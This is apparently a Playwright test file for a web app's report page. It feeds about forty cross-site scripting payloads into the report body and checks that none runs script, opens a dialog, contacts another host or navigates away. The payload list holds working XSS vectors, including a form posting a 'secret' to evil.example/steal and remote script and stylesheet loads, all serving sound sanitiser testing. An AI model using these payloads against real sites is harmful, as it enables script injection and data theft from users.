/*
 * Feeds hostile report bodies to the report page and checks that they run no script, open no
 * dialog, contact no other host and do not navigate away. A helper sets up recorders, stubs the
 * report reply with the payload and opens the page; it returns the recorders, which keep filling
 * while the test taps and moves the mouse. Each payload gets its own test, which judges both the
 * behaviour and the markup left in the body. A control test calls the tripwire by hand, since
 * empty recorders prove nothing unless they can fill.
 */
import type { APIRequestContext, Page } from '@playwright/test';
import { expect, test, waitForSplashGone } from './fixtures';
import { seedSignedIn } from './signedIn';

// Report bodies that try to run script, reach another host or navigate. `__hit` is the page's
// tripwire: any call means something executed.
const payloads: [string, string][] = [
  ['script tag', `<script>__hit('script')</script>`],
  ['script with src', `<script src="https://evil.example/x.js"></script>`],
  ['img onerror', `<img src=x onerror="__hit('img-onerror')">`],
  ['img onerror, odd src', `<img src=x:x onerror=__hit('img-x')>`],
  ['svg onload', `<svg onload="__hit('svg-onload')"></svg>`],
  ['svg script', `<svg><script>__hit('svg-script')</script></svg>`],
  ['svg xlink javascript', `<svg><a xlink:href="javascript:__hit('xlink')"><text y="20">x</text></a></svg>`],
  ['javascript link', `<a href="javascript:__hit('js-link')">link</a>`],
  ['mixed-case javascript link', `<a href="JaVaScRiPt:__hit('js-case')">link</a>`],
  ['entity-encoded javascript link', `<a href="&#106;avascript:__hit('entity')">link</a>`],
  ['javascript link with leading blanks', `<a href="  javascript:__hit('blank')">link</a>`],
  ['data: link', `<a href="data:text/html,<script>__hit('data-link')</script>">link</a>`],
  ['onclick on a hash link', `<a href="#" onclick="__hit('onclick')">link</a>`],
  [
    'area javascript',
    `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:__hit('area')"></map><img usemap="#m" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
  ],
  ['iframe javascript', `<iframe src="javascript:parent.__hit('iframe')"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.__hit('srcdoc')</script>"></iframe>`],
  ['object', `<object data="javascript:__hit('object')"></object>`],
  ['embed', `<embed src="https://evil.example/x.swf">`],
  [
    'form posting away',
    `<form action="https://evil.example/steal" method="post"><input name="q" value="secret"><button id="go">Go</button></form>`,
  ],
  ['autofocus onfocus', `<input autofocus onfocus="__hit('autofocus')">`],
  ['button formaction', `<button formaction="javascript:__hit('formaction')">x</button>`],
  ['details ontoggle', `<details open ontoggle="__hit('ontoggle')"><summary>s</summary>x</details>`],
  ['body onload', `<body onload="__hit('body-onload')">x</body>`],
  [
    'full-screen overlay with mouse handler',
    `<div onmouseover="__hit('over')" style="position:fixed;inset:0;z-index:9999;background:red">overlay</div>`,
  ],
  ['style url', `<div style="background:url(https://evil.example/bg.png)">bg</div>`],
  [
    'style url with a CSS escape',
    `<div style="background-image:u\\72l(https://evil.example/esc.png)">esc</div>`,
  ],
  [
    'style element',
    `<style>@import 'https://evil.example/x.css'; body{background:url(https://evil.example/s.png)}</style>`,
  ],
  ['stylesheet link', `<link rel="stylesheet" href="https://evil.example/l.css">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
  ['base href', `<base href="https://evil.example/"><a href="page">relative</a>`],
  ['image from another host', `<img src="https://evil.example/track.png">`],
  ['srcset to another host', `<img srcset="https://evil.example/set.png 1x">`],
  [
    'video poster and source',
    `<video poster="https://evil.example/p.png" autoplay><source src="https://evil.example/v.mp4"></video>`,
  ],
  [
    'svg data image with script',
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='top.__hit(1)'/>">`,
  ],
  ['mXSS through math and style', `<math><mtext><table><mglyph><style><img src=x onerror="__hit('mxss')">`],
  [
    'noscript title break-out',
    `<noscript><p title="</noscript><img src=x onerror=__hit('noscript')>"></p></noscript>`,
  ],
  ['template content', `<template><script>__hit('template')</script></template>`],
  ['web link with target', `<a href="https://evil.example/" target="_blank">web link</a>`],
  ['marquee onstart', `<marquee onstart="__hit('marquee')">m</marquee>`],
];

/** Opens a report whose body is `payload` and records what would betray an escape. */
async function openReportWith(page: Page, request: APIRequestContext, origin: string, payload: string) {
  const trace = { hits: [] as string[], foreignRequests: [] as string[], dialogs: [] as string[] };
  // exposeFunction puts __hit in every frame and keeps it across navigations, so payloads calling
  // parent.__hit or top.__hit are caught too. It and the listeners must be in place before goto,
  // or an early call would be missed.
  await page.exposeFunction('__hit', (what: unknown) => trace.hits.push(String(what)));
  page.on('dialog', (dialog) => {
    trace.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // A new tab's own requests are not reported on this page, so the popup itself is recorded.
  page.on('popup', (popup) => trace.foreignRequests.push(`popup ${popup.url()}`));
  page.on('request', (sent) => {
    const url = new URL(sent.url());
    // data: addresses reach no host and are passed over. origin must be a bare origin: a trailing
    // slash in it would make the app's own requests count as foreign.
    if (url.protocol.startsWith('http') && url.origin !== origin) trace.foreignRequests.push(sent.url());
  });
  // Aborted requests still raise the request event, so an attempt is recorded although it never
  // gets through.
  await page.route(/evil\.example/, (route) => route.abort());
  // The payload sits between two paragraphs. The wait for 'before' further down shows that the
  // body was drawn, so a blank page cannot pass the checks for absence.
  await page.route('**/api/investor/news/getContent/*', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        status: true,
        data: { Title: 'Payload', Content: `<p id="before">before</p>${payload}<p>after</p>`, Image: null },
      }),
    }),
  );
  await seedSignedIn(page, request, origin);
  await page.goto('/report/1');
  await waitForSplashGone(page);
  await expect(page.getByTestId('report-body')).toContainText('before');
  // The arrays are handed over live: hits made after this return still show up in them, also once
  // the caller has destructured the object.
  return trace;
}

test('the tripwire itself reports a call', async ({ page, request, baseURL }) => {
  const trace = await openReportWith(page, request, baseURL ?? '', '<p>plain</p>');
  await page.evaluate("__hit('control')");
  expect(trace.hits).toEqual(['control']);
});

test.describe('report bodies are sanitised', () => {
  for (const [name, payload] of payloads) {
    test(name, async ({ page, request, baseURL, consoleErrors }) => {
      // The page's policy refuses inline handlers even while the sanitiser parses them; the checks below
      // prove the sanitiser removed them, not only that the policy blocked them.
      consoleErrors.allow(/Failed to load resource|Content Security Policy/);
      const { hits, foreignRequests, dialogs } = await openReportWith(page, request, baseURL ?? '', payload);
      const body = page.getByTestId('report-body');
      const address = page.url();

      // Tap every link and button the body kept; none may run anything or go anywhere.
      for (const target of await body.locator('a, area, button, summary').all()) {
        // force skips the wait for a target to be still and uncovered, so an overlay cannot stall
        // the test. Hidden targets are left out since they cannot be tapped.
        if (await target.isVisible()) await target.tap({ force: true });
      }
      // The overlay payload listens for mouseover and would fill the screen, so the pointer is
      // moved to a point it would cover.
      await page.mouse.move(195, 400);
      await page.waitForLoadState('networkidle');

      expect(hits, 'script ran').toEqual([]);
      expect(dialogs, 'dialogs opened').toEqual([]);
      expect(foreignRequests, 'requests to another host').toEqual([]);
      expect(page.url(), 'navigation').toBe(address);
      // These elements must be gone even where they did nothing. Links are not in the list,
      // because a body may keep them; their addresses are checked next.
      expect(
        await body
          .locator('script, iframe, object, embed, form, input, button, style, link, meta, base, svg')
          .count(),
      ).toBe(0);
      // Looks at parsed attributes, so encodings are already undone: &#106;avascript: reads as
      // javascript: here. The patterns ignore case, and the one for values also ignores leading
      // blanks, so JaVaScRiPt: and '  javascript:' match as well.
      const handlers = await body.evaluate((root) =>
        [root, ...root.querySelectorAll('*')].flatMap((element) =>
          [...element.attributes]
            .filter((attribute) => /^on/i.test(attribute.name) || /^\s*javascript:/i.test(attribute.value))
            .map((attribute) => `${element.tagName} ${attribute.name}`),
        ),
      );
      expect(handlers, 'handlers or script addresses kept').toEqual([]);
    });
  }
});
